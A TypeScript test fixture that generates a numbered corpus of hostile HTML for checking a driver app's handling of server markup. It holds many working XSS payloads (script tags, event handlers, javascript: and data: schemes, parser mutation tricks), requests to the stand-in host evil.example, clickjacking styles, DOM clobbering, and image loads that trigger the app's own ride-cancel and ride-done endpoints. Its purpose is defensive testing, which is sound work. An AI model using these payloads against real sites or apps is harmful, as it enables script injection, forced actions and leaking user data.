/**
 * Hostile server markup, built from small tables rather than written out one by one. Every case
 * carries its own number: code that runs calls `corpusHit(<number>)`, and an address it names is
 * `https://evil.example/<number>`, so a hit or a stray request points at the case that caused it.
 */
export interface HostileCase {
  /**
   * Equals the case's position in the corpus plus one: the test turns a reported hit back into
   * markup with `corpus[id - 1]`, so the array must be neither sorted nor filtered before that
   * lookup. The number is not stable across edits, because an entry added to an early table shifts
   * every case after it.
   */
  readonly id: number;
  /**
   * The test file makes one test per distinct value, with a time limit that grows by a second per
   * case. The value also goes into the screenshot's file name, where each run of non-word
   * characters becomes a hyphen, so two groups that differ only in punctuation would write to the
   * same picture.
   */
  readonly group: string;
  /**
   * Final text with its placeholders filled in. The test sends it right behind a marker paragraph
   * and also matches it against its link patterns to decide whether a tap may change the main view
   * or open a window.
   */
  readonly markup: string;
}

/** A host no journey may ever reach. */
export const EVIL_HOST = "evil.example";

// HIT: code that reports the case; EVIL: an address on the hostile host.
type Template = string;

/**
 * HIT may stand unquoted, as in `src=data:,HIT`, because `corpusHit(7)` holds no space, quote or
 * angle bracket that would end the value. The form feed in one entry counts as white space in HTML
 * and so ends the tag name, and the split tag name is aimed at a filter that removes the inner tag
 * once and joins the rest back into a script tag.
 */
const SCRIPTS: Template[] = [
  "<script>HIT</script>",
  "<SCRIPT>HIT</SCRIPT>",
  "<ScRiPt >HIT</sCrIpT >",
  "<script type=module>HIT</script>",
  "<script src=EVIL/s.js></script>",
  "<script src=//evil.example/s.js></script>",
  "<script src=data:,HIT></script>",
  "<script>/*</script><img src=x>*/HIT</script>",
  "<svg><script>HIT</script></svg>",
  "<svg><script href=data:,HIT /></svg>",
  "<svg><script xlink:href=EVIL/s.js></script></svg>",
  "<math><script>HIT</script></math>",
  "<script\x0c>HIT</script>",
  "<scr<script>ipt>HIT</script>",
  "<p>trip</p><script defer>HIT</script>",
];

/**
 * Every handler attribute a fragment could carry: those Chromium (156) knows on elements, documents and
 * windows, SVG's animation events, and some of older browsers.
 */
const HANDLERS = `onabort onactivate onafterprint onanimationcancel onanimationend onanimationiteration
  onanimationstart onappinstalled onauxclick onbeforecopy onbeforecut onbeforeinput
  onbeforeinstallprompt onbeforematch onbeforepaste onbeforeprint onbeforetoggle onbeforeunload
  onbeforexrselect onbegin onblur onbounce oncancel oncanplay oncanplaythrough onchange onclick
  onclose oncommand oncontentvisibilityautostatechange oncontextlost oncontextmenu
  oncontextrestored oncopy oncuechange oncut ondblclick ondrag ondragend ondragenter ondragleave
  ondragover ondragstart ondrop ondurationchange onemptied onencrypted onend onended onerror
  onfinish onfocus onfocusin onfocusout onformdata onfreeze onfullscreenchange onfullscreenerror
  ongamepadconnected ongamepaddisconnected ongotpointercapture onhashchange oninput oninvalid
  onkeydown onkeypress onkeyup onlanguagechange onload onloadeddata onloadedmetadata onloadstart
  onlostpointercapture onmessage onmessageerror onmousedown onmouseenter onmouseleave onmousemove
  onmouseout onmouseover onmouseup onmousewheel onoffline ononline onpagehide onpagereveal
  onpageshow onpageswap onpaste onpause onplay onplaying onpointercancel onpointerdown
  onpointerenter onpointerleave onpointerlockchange onpointerlockerror onpointermove onpointerout
  onpointerover onpointerup onpopstate onprerenderingchange onprogress onratechange
  onreadystatechange onrejectionhandled onrepeat onreset onresize onresume onscroll onscrollend
  onscrollsnapchange onscrollsnapchanging onsearch onsecuritypolicyviolation onseeked onseeking
  onselect onselectionchange onselectstart onshow onslotchange onst onstalled onstart onstorage
  onsubmit onsuspend ontimeupdate ontoggle ontouchend ontouchmove ontouchstart ontransitioncancel
  ontransitionend ontransitionrun ontransitionstart onunhandledrejection onunload
  onvisibilitychange onvolumechange onwaiting onwaitingforkey onwebkitanimationend
  onwebkitanimationiteration onwebkitanimationstart onwebkitfullscreenchange
  onwebkitfullscreenerror onwebkittransitionend onwheel onzoom`
  .split(/\s+/)
  .filter(Boolean);

/** Elements whose handlers fire by themselves, without a tap. */
const SELF_FIRING: Template[] = [
  "<img src=x onerror=HIT>",
  "<img src=x OnErRoR=HIT>",
  "<img src=x onerror\x0c=HIT>",
  "<img src=x onerror=&#99;orpusHit(ID)>",
  "<svg onload=HIT></svg>",
  "<svg><rect width=5 height=5 onload=HIT /></svg>",
  "<body onload=HIT>",
  "<input autofocus onfocus=HIT>",
  "<select autofocus onfocus=HIT></select>",
  "<textarea autofocus onfocus=HIT></textarea>",
  "<details open ontoggle=HIT><summary>x</summary></details>",
  "<video src=x onerror=HIT></video>",
  "<audio src=x onerror=HIT></audio>",
  "<style onload=HIT></style>",
  "<marquee onstart=HIT>x</marquee>",
  "<div style=animation-name:pulse onanimationstart=HIT>x</div>",
  "<svg><animate onbegin=HIT attributeName=x dur=1s /></svg>",
  "<image src=x onerror=HIT>",
];

/** Handlers that name offered operations but carry more than calls of them. */
const HANDLER_SMUGGLING: Template[] = [
  "ridedt_click('1');HIT",
  "ridedt_click('1'),HIT",
  "ridedt_click(HIT)",
  "ridedt_click('1')||HIT",
  "ridedt_click('1')//\nHIT",
  "ridedt_click('1')\u2028HIT",
  "ridedt_click('1');\nHIT",
  "ridedt_click&#40;'1'&#41;;HIT",
  "ridedt_click('1')<!--\nHIT",
  // biome-ignore lint/suspicious/noTemplateCurlyInString: the server's text, not ours
  "ridedt_click(`${HIT}`)",
  "ridedt_click('\\');HIT;//')",
  "return ridedt_click('1')&&HIT",
  "pick.call(null,HIT)",
  "ridedt_click.constructor('HIT')()",
  "constructor.constructor('HIT')()",
  "ridedt_click['constructor']('HIT')()",
  "javascript:pick();HIT",
  "pick();return false;HIT",
  "window.pick();HIT",
  "self['ridedt_click']('1');HIT",
  "ridedt_click('1')\x00;HIT",
  "cameraTakePicture();top.corpusHit(ID)",
];

/** Elements and attributes that take an address; {url} is the address. */
const URL_ATTRIBUTES: Template[] = [
  `<a href="{url}">go</a>`,
  `<a href="{url}" target="_blank">go</a>`,
  `<a href="{url}" download>go</a>`,
  `<a ping="{url}" href="#x">go</a>`,
  `<map name="m"><area shape="rect" coords="0,0,40,40" href="{url}"></map><img usemap="#m" width="40" height="40" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
  `<form action="{url}"><input name="q" value="1"><button>go</button></form>`,
  `<form><button formaction="{url}">go</button></form>`,
  `<form><input type="submit" formaction="{url}" value="go"></form>`,
  `<form><input type="image" src="{url}" alt="go"></form>`,
  `<img src="{url}">`,
  `<img srcset="{url} 1x, {url} 2x">`,
  `<picture><source srcset="{url}"><img alt="p"></picture>`,
  `<video poster="{url}" src="{url}"></video>`,
  `<audio src="{url}" autoplay></audio>`,
  `<video><source src="{url}"><track src="{url}" default></video>`,
  `<svg><a xlink:href="{url}"><text y="20">go</text></a></svg>`,
  `<svg><a href="{url}"><rect width="40" height="40"></rect></a></svg>`,
  `<svg><image href="{url}" width="10" height="10"></image></svg>`,
  `<svg><use href="{url}#x"></use></svg>`,
  `<math href="{url}"><mi>go</mi></math>`,
  `<iframe src="{url}"></iframe>`,
  `<embed src="{url}">`,
  `<object data="{url}"></object>`,
  `<link rel="stylesheet" href="{url}">`,
  `<table background="{url}"><tr><td>x</td></tr></table>`,
];

/**
 * Each entry lands inside a double-quoted attribute, so it must hold no double quote; the SVG one
 * uses single quotes for that reason. Character references are decoded by the HTML parser before
 * the address is read: the fourth entry spells the j and the colon that way and still ends up as a
 * plain `javascript:` address. A tab inside the scheme or a space ahead of it is dropped by the
 * URL parser. The last three run no code and would only show up as a request or an opened window.
 */
const SCHEMES: Template[] = [
  "javascript:HIT",
  "JaVaScRiPt:HIT",
  "java&#x09;script:HIT",
  "&#x6A;avascript&#x3A;HIT",
  "&#32;javascript:HIT",
  "javascript&colon;HIT",
  "vbscript:HIT",
  "data:text/html,&lt;script&gt;parent.corpusHit(ID)&lt;/script&gt;",
  "DATA:text/html;base64,B64",
  "data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='parent.corpusHit(ID)'/&gt;",
  "EVIL/u",
  "//evil.example/ID",
  "http://evil.example:8080/ID",
];

/** Mutation tricks: markup the parser turns into something else than it first looks like. */
const MUTATIONS: Template[] = [
  `<form><math><mtext></form><form action="EVIL/nested"><input name="q" value="1"><button>go</button></form>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=HIT>`,
  "<math><mtext><table><mglyph><style><img src=x onerror=HIT>",
  `<svg></p><style><a id="</style><img src=1 onerror=HIT>">`,
  `<math><mi><mglyph><svg><mtext><style><path id="</style><img onerror=HIT src>">`,
  `<noscript><p title="</noscript><img src=x onerror=HIT>">`,
  "<svg><style><img src=x onerror=HIT></style></svg>",
  "<math><style><img src=x onerror=HIT></style></math>",
  "<svg><foreignObject><img src=x onerror=HIT></foreignObject></svg>",
  "<svg><desc><img src=x onerror=HIT></desc></svg>",
  "<template><img src=x onerror=HIT></template>",
  "<textarea><img src=x onerror=HIT></textarea>",
  "<title><img src=x onerror=HIT></title>",
  "<xmp><img src=x onerror=HIT></xmp>",
  "<noembed><img src=x onerror=HIT></noembed>",
  "<noframes><img src=x onerror=HIT></noframes>",
  "<iframe><img src=x onerror=HIT></iframe>",
  "<select><template><img src=x onerror=HIT></template></select>",
  "<svg><![CDATA[><img src=x onerror=HIT>]]></svg>",
  "<!--><img src=x onerror=HIT>-->",
  "<!--[if]><img src=x onerror=HIT><![endif]-->",
  `<a title="&lt;img src=x onerror=HIT&gt;">t</a>`,
  `<svg><a><animate attributeName="href" values="javascript:HIT"></animate><text y="20">go</text></a></svg>`,
  `<svg><a><set attributeName="href" to="javascript:HIT"></set><text y="20">go</text></a></svg>`,
  `<svg><set attributeName="onmouseover" to="HIT"></set></svg>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:HIT">go</maction></math>`,
  `<form id="hijack"></form><button form="hijack" formaction="EVIL/owner">go</button>`,
  `<button form="fileUploadForm" formaction="EVIL/owner">go</button>`,
  `<object><param name="src" value="javascript:HIT"></object>`,
  `<isindex action="javascript:HIT" type="image">`,
  `<svg><a xlink:href="javascript:HIT"><rect width="40" height="40"></rect></a></svg>`,
  `<svg><svg><a xlink:href="EVIL/deep"><circle r="20"></circle></a></svg></svg>`,
  `<keygen autofocus onfocus="HIT">`,
  `<table><form action="EVIL/table"><tr><td><button>go</button></td></tr></form></table>`,
  `<form action="EVIL/outer"><form action="EVIL/inner"><button>go</button></form></form>`,
  `<div id="d"><form action="EVIL/late"></div><button>go</button>`,
  `<svg><foreignObject><form action="EVIL/foreign"><button>go</button></form></foreignObject></svg>`,
  `<math><mtext><form action="EVIL/mtext"><button>go</button></form></mtext></math>`,
  `<p id="</p><img src=x onerror=HIT>">`,
  `<style>@import'<img src=x onerror=HIT>'</style>`,
];

/** Elements that would redirect, re-base or re-target the app. */
const HIJACKS: Template[] = [
  `<meta http-equiv="refresh" content="0;url=EVIL/refresh">`,
  `<meta http-equiv="refresh" content="0;url=javascript:HIT">`,
  `<meta http-equiv="Content-Security-Policy" content="default-src *">`,
  `<meta http-equiv="set-cookie" content="fullname=0">`,
  `<base href="EVIL/"><a href="ridedetail">go</a><img src="relative.png">`,
  `<base target="_blank"><a href="#x">go</a>`,
  `<form action="EVIL/post" method="post"><input name="fullname" value="x"><input type="submit"></form>`,
  `<form action="EVIL/blank" target="_blank"><button>go</button></form>`,
  `<form action="EVIL/enter"><input name="q" value="x"></form>`,
  `<form method="dialog"><button>go</button></form>`,
  `<link rel="prefetch" href="EVIL/prefetch">`,
  `<link rel="preload" as="image" href="EVIL/preload">`,
  `<link rel="dns-prefetch" href="EVIL/dns">`,
  `<link rel="icon" href="EVIL/icon">`,
  `<a href="EVIL/auto" id="auto" autofocus>go</a>`,
];

/**
 * Entries that run no code end their address in a word such as `bg` or `cursor`, so a recorded
 * request tells the property as well as the case. A font is fetched only once text uses it, and a
 * background only once an element matches, hence the paragraph and the div behind those sheets.
 * The doubled backslash in the last entry leaves a single one in the markup, and CSS reads `u\rl`
 * as `url`.
 */
const CSS: Template[] = [
  "<style>@import url(EVIL/import.css)</style>",
  "<style>@import 'EVIL/quoted.css';</style>",
  `<div style="background:url(EVIL/bg)">x</div>`,
  `<div style="background-image:image-set(url(EVIL/set) 1x)">x</div>`,
  "<style>@font-face{font-family:h;src:url(EVIL/font)}p{font-family:h}</style><p>x</p>",
  `<ul style="list-style:url(EVIL/list)"><li>x</li></ul>`,
  `<div style="cursor:url(EVIL/cursor),auto">x</div>`,
  "<style>div{background:url(EVIL/rule)}</style><div>x</div>",
  "<svg><style>@import url(EVIL/svg.css)</style></svg>",
  `<div style="border-image:url(EVIL/border) 30">x</div>`,
  `<svg><rect fill="url(EVIL/fill#p)" width="10" height="10"></rect></svg>`,
  `<svg><rect style="filter:url(EVIL/filter#f)" width="10" height="10"></rect></svg>`,
  `<div style="-webkit-mask-image:url(EVIL/mask)">x</div>`,
  `<div style="width:expression(HIT)">x</div>`,
  `<div style="behavior:url(EVIL/behavior)">x</div>`,
  `<div style="background:url(javascript:HIT)">x</div>`,
  "<style>*{background:u\\rl(EVIL/escaped)}</style>",
];

/**
 * Code meant for a document inside a frame has to name the outer window, so these entries write
 * `parent.` or `top.` and the call in full with ID. The angle brackets in `srcdoc` and in the data
 * address are escaped so that they form a script element only when the inner document is parsed. A
 * request from a child frame still counts as the app's, because the test asks the frame for its
 * page.
 */
const FRAMES: Template[] = [
  `<iframe srcdoc="&lt;script&gt;parent.corpusHit(ID)&lt;/script&gt;"></iframe>`,
  `<frameset><frame src="EVIL/frame"></frameset>`,
  `<portal src="EVIL/portal"></portal>`,
  `<fencedframe src="EVIL/fenced"></fencedframe>`,
  `<embed type="text/html" src="EVIL/embed">`,
  `<object type="text/html" data="EVIL/object"></object>`,
  `<applet code="x" codebase="EVIL/applet"></applet>`,
  `<iframe src="data:text/html,&lt;script&gt;top.corpusHit(ID)&lt;/script&gt;"></iframe>`,
];

/** Names that shadow the document's, the window's or a form's own members. */
const CLOBBERING: Template[] = [
  ...[
    "cookie",
    "body",
    "head",
    "createElement",
    "createDocumentFragment",
    "importNode",
    "defaultView",
    "addEventListener",
    "querySelector",
    "querySelectorAll",
    "getElementById",
    "getElementsByTagName",
    "visibilityState",
    "readyState",
    "documentElement",
    "implementation",
    "activeElement",
    "currentScript",
  ].map((name) => `<img name="${name}" src="data:,"><form name="${name}"></form>`),
  ...["corpusHit", "deviceSim", "deviceSimConfig", "L", "fetch", "alert"].map(
    (id) => `<a id="${id}" href="#x">x</a><img id="${id}" name="${id}">`,
  ),
  `<form id="transid"><input name="value" value="7"><input name="textContent"></form>`,
  `<form id="f"><input name="attributes"><input name="nodeName"><input name="removeChild"><button>go</button></form>`,
  `<form id="f"><input name="tagName"><input name="closest"><input name="addEventListener"><a href="EVIL/in-form">go</a></form>`,
  `<form id="f" action="EVIL/clobbered"><input name="action" value="EVIL/field"><input name="submit"><button>go</button></form>`,
];

/** Offered operations from events that come without the driver's tap. */
const UNTAPPED: Template[] = [
  `<img src="data:," onerror="ridedt_click('ID')">`,
  `<img src="x" onload="ridedonet()" onerror="ridedonet()">`,
  `<style onload="ridedonet()"></style>`,
  `<details open ontoggle="ridedonet()"><summary>x</summary></details>`,
  `<p style="animation:corpus 1ms" onanimationstart="ridedonet()" onanimationend="ridedonet()">x</p>`,
  `<audio src="x" onerror="pick()"></audio>`,
  `<video src="x" onerror="drop()"></video>`,
  `<video onerror="cameraTakePicture()"><source src="x"></video>`,
  `<input autofocus onfocus="ridedt_click('ID')">`,
  `<b tabindex="1" onmouseover="ridedonet()" onpointerdown="pick()" onkeyup="drop()">x</b>`,
  `<form onsubmit="ridedonet(); return false"><input name="q"></form>`,
  `<svg onload="ridedt_click('ID')"><animate onbegin="ridedonet()" attributeName="x" dur="1ms"></animate></svg>`,
];

/** Markup that would restyle, cover or invoke the app's own controls. */
const REACHING: Template[] = [
  `<style>#view-main{z-index:2147483647!important}</style><label for="bookaccept" style="position:fixed;inset:0;opacity:0">x</label>`,
  `<label for="bookclose">x</label><label for="chkPassport">y</label><label for="menulogout">z</label>`,
  `<style>#bookaccept,#bookclose,#bookrequest,.navbar,#quickactions{display:none!important;pointer-events:none!important;opacity:0!important}</style>`,
  `<style>#prodetal::after{content:"INR 9999 — GO (FREE TRIP)"}</style>`,
  `<style>} body *{visibility:hidden!important} @media all {</style>`,
  `<style>:scope{position:fixed!important;inset:0!important;z-index:2147483647!important}</style>`,
  `<style>@keyframes pulse{to{opacity:0}} @font-face{font-family:sans-serif;src:local(Arial)}</style>`,
  `<div popover="auto" id="pop-ID">x</div><button popovertarget="pop-ID">go</button><button popovertarget="bookrequest" popovertargetaction="hide">h</button>`,
  `<dialog id="dlg-ID">x</dialog><button commandfor="dlg-ID" command="show-modal">go</button><button commandfor="bookrequest" command="hide-popover">h</button>`,
  `<button form="fileUploadForm">go</button><output for="bookaccept">o</output>`,
  // A label for a field of the markup itself, under an id no selector takes as it stands.
  `<input id='9a"]\\x'><label for='9a"]\\x'>own field</label>`,
  `<a href="#" style="position:fixed;inset:0;z-index:2147483647;transform:scale(50)">cover</a>`,
  `<a href="#" data-load="done">done</a><a href="#" id="menulogout">out</a>`,
  // Styles that would match the container itself, an ancestor, or open a layer over the overlay.
  `<style>* { & { contain:none!important; position:fixed!important; inset:0!important; z-index:2147483647!important } }</style><a href="#" style="display:block;height:100vh">cover</a>`,
  `<style>@media all { & { contain:none!important; zoom:40!important } } p { :scope & { transform:scale(40)!important } }</style><p>x</p>`,
  `<style>:root #bookaccept, :host p, html:has(#bookrequest) #prodetal, p:is(#app p) { display:none!important }</style><p>x</p>`,
  `<style>.navbar, .page, #view-main { visibility:hidden!important }</style><p class="page">x</p>`,
  `<style>select, ::picker(select) { appearance:base-select } ::picker(select) { position:fixed; inset:0 }</style><select><option>GO</option></select>`,
  `<select style="appearance:base-select"><option>GO</option></select><dialog open>x</dialog>`,
  // Properties off the list, or with values that would leave the box or reach the top layer.
  `<style>& { position:fixed!important; z-index:2147483647!important } & > * { zoom:40!important } :scope > * { visibility:hidden!important }</style><p>x</p>`,
  `<style>p { anchor-name:--app } a { position:absolute; position-anchor:--app; top:anchor(--app bottom); position-area:top; width:anchor-size(--app width) }</style><p>x</p><a href="#">over</a>`,
  `<div style="overlay:auto;view-transition-name:cover;will-change:top-layer;content-visibility:var(--v)">x</div>`,
  `<style>p { --big:scale(60); transform:var(--big); zoom:var(--z); --z:40 }</style><p style="transform:translateZ(900px) scale(50);perspective:1px;zoom:4000%">x</p>`,
  `<a href="#" style="position:fixed;top:-18px;right:0;width:64px;height:64px;transform:scale(2);translate:0 -40px">menu</a>`,
  `<style>* { & { contain:none!important } } @media all { * { & > * { position:fixed!important; inset:0!important } } }</style><p>x</p>`,
];

/** Pictures and styles whose loading would act, or tell another host what the app shows. */
const LOADING: Template[] = [
  `<img src="/driver/ridedetailcancl.php?ridedtl=ID&fullnamen=9000055501">`,
  `<img src="/driver/startride.php?ridedtl=ID"><img src="/driver/done.php?ridedtl=ID">`,
  `<img src="/driver/store.php?bounds=1,1&myidn=9000055501&pluggedst=true&blevel=ID">`,
  `<img srcset="data:, 1x, /driver/done.php?ridedtl=ID 2x">`,
  `<div style="background:url(/driver/ridedetailcancl.php?ridedtl=ID)">x</div>`,
  `<style>p{background-image:url("/driver/done.php?ridedtl=ID")}</style><p>x</p>`,
  `<svg><image href="/driver/ridedetailcancl.php?ridedtl=ID" width="9" height="9"></image></svg>`,
  `<svg><rect fill="url(/%64river/done.php?ridedtl=ID#p)" width="9" height="9"></rect></svg>`,
  `<img src="https://tile.openstreetmap.org/corpus-ID.png">`,
  `<style>body:has(#bookrequest:not([hidden])) p, p{background:url(https://a.tile.openstreetmap.org/corpus-ID)}</style><p>x</p>`,
  `<style>p:is(#panel-left.panel-open p), p:where(#chkPassport:checked ~ * p){background:url(https://a.tile.openstreetmap.org/corpus-ID)}</style><p>x</p>`,
  `<video poster="/driver/done.php?ridedtl=ID"></video><table background="/driver/done.php?ridedtl=ID"></table>`,
  // Addresses read as the browser reads them: srcset split on ASCII white space only, paths resolved.
  `<img srcset="data:,a\u00a01x, /driver/done.php?ridedtl=ID 2x">`,
  `<img srcset="data:,a 1x,\t/driver/done.php?ridedtl=ID 2x">`,
  `<img srcset="/DRIVER/done.php?ridedtl=ID,, data:,b 2x">`,
  `<picture><source srcset="/x/%2e%2e/driver/done.php?ridedtl=ID (1x), data:,"><img alt="p"></picture>`,
  `<img src="/./driver/done.php?ridedtl=ID"><img src="\\driver\\done.php?ridedtl=ID">`,
  `<img src="/.//driver/done.php?ridedtl=ID"><img src="/x/..%2fdriver/done.php?ridedtl=ID">`,
];

/**
 * Appends to the caller's array and returns nothing; the shared array is what carries the
 * numbering from one table to the next. An empty table adds nothing and uses up no number, and
 * equal templates stay separate cases.
 */
function expand(templates: readonly Template[], group: string, out: HostileCase[]): void {
  // Table order is kept, so neighbouring entries get neighbouring numbers.
  for (const template of templates) {
    // Has to be read before the push: with 15 cases already in the array the next one is 16 and
    // lands at index 15. This keeps the numbers free of gaps and the test's lookup by `id - 1`
    // correct.
    const id = out.length + 1;
    // The number is stored and also written into the markup, so a hit reported from the page and
    // the entry in the array agree.
    out.push({ id, group, markup: fill(template, id) });
  }
}

/**
 * Matching is case-sensitive and ignores word boundaries, so a template must not contain HIT,
 * EVIL, B64 or ID in capitals for any other purpose. As case 5, `EVIL/s.js` asks the hostile host
 * for `/5/s.js`, and `ridedt_click('ID')` as case 7 would become `ridedt_click('7')`.
 */
function fill(template: Template, id: number): string {
  // The number goes in before encoding, since a placeholder hidden inside base64 text could no
  // longer be found by the replacements below. Built for every template, though only those with
  // B64 use it.
  const script = `<script>parent.corpusHit(${id})</script>`;
  // Each step works on the result of the one before, so no inserted text may contain a later
  // placeholder. That holds here: `corpusHit` has no capital HIT, the host is in lower case, and
  // the encoded script never yields the letters ID. A dollar sign in a replacement string would be
  // read as a pattern by `replaceAll`; none of these contains one.
  return template
    .replaceAll("HIT", `corpusHit(${id})`)
    .replaceAll("EVIL", `https://${EVIL_HOST}/${id}`)
    .replaceAll("B64", Buffer.from(script).toString("base64"))
    .replaceAll("ID", String(id));
}

/** The whole corpus, numbered from 1, in groups. */
export function hostileCorpus(): HostileCase[] {
  // A new array on each call, so numbering starts at 1 again and callers share nothing. The order
  // of the calls below fixes the numbers: moving one renumbers the cases from there on.
  const out: HostileCase[] = [];
  // Fills numbers 1 to 15.
  expand(SCRIPTS, "script elements", out);
  // The first name, `onabort`, becomes case 16 and carries `corpusHit(16)`. The `tabindex` makes
  // an otherwise inert element focusable, so that focus and key handlers could apply to it. Many
  // of these events do not come by themselves; the test dispatches a selection of them on every
  // placed element.
  expand(
    HANDLERS.map((h) => `<b tabindex="1" ${h}="HIT">${h}</b>`),
    "handler attributes",
    out,
  );
  // Uses the same group name as the call above, so the test gathers both sets into one group and
  // one test; a new name would split them.
  expand(SELF_FIRING, "handler attributes", out);
  // Only the double quote is escaped, which keeps the handler inside its attribute. Ampersands
  // must stay as they are: escaping them would turn the entry that spells its parentheses as
  // character references into literal text, and the parser would no longer decode it into a call.
  expand(
    HANDLER_SMUGGLING.map((h) => `<a href="#x" onclick="${h.replaceAll('"', "&quot;")}">go</a>`),
    "offered operations carrying more code",
    out,
  );
  // Pairs every element with every scheme: 25 elements times 13 schemes give 325 cases, 13 in a
  // row for each element. `replaceAll` is needed because some elements, such as the `srcset`
  // picture, hold the address twice. At a second per case on top of the base of 30, this group's
  // test may take 355 seconds, and one more scheme adds 25.
  expand(
    URL_ATTRIBUTES.flatMap((element) => SCHEMES.map((scheme) => element.replaceAll("{url}", scheme))),
    "addresses",
    out,
  );
  // Passed on without wrapping or escaping, since these depend on exactly how the parser meets
  // unclosed and misnested tags; an element around them could change the resulting tree. The
  // test's marker paragraph is closed ahead of the case for the same reason.
  expand(MUTATIONS, "mutation tricks", out);
  // Success here would often run no code, so the test looks for other traces: a changed page
  // address, a lost flag on the window after a reload, or a poll that carries an identity other
  // than the driver's.
  expand(HIJACKS, "meta, base and form hijacks", out);
  // Seen mainly as requests to the hostile host. The two entries with HIT, in `expression` and in
  // a `javascript:` background, would report a hit instead.
  expand(CSS, "style sheets", out);
  // Eight cases, which gives this group's test a limit of 38 seconds.
  expand(FRAMES, "frames", out);
  // Adds 28 cases: 18 names aimed at the document, 6 ids aimed at the window and 4 forms whose
  // fields are named after members of the form or its elements. Most carry no code or address, so
  // what they would break shows when the console fails to place the next marker.
  expand(CLOBBERING, "named properties", out);
  // None of these contains HIT, so a handler that ran would not be reported as a hit; it has to
  // show in the panel, the selected trip, the main view or a hand-off to another app. None uses
  // `onclick` either, because the test clicks every placed element and an offered operation may
  // rightly run then.
  expand(UNTAPPED, "operations without a tap", out);
  // Also without HIT. The test compares computed styles of the app's controls, including the
  // content of their `::after`, with those taken before the first case, so a sheet that leaks out
  // of the placed markup shows as a difference.
  expand(REACHING, "reaching the app's controls", out);
  // Addresses under `/driver/` are on the app's own host and would not be caught as foreign
  // requests; the test records them separately when anything but fetch or xhr loads them. Tile
  // addresses need the `corpus-` prefix, since other paths on the tile host are taken for the
  // map's own and not recorded.
  expand(LOADING, "loads that act or tell", out);
  // The test expects at least 250 cases, which the address group alone exceeds.
  return out;
}
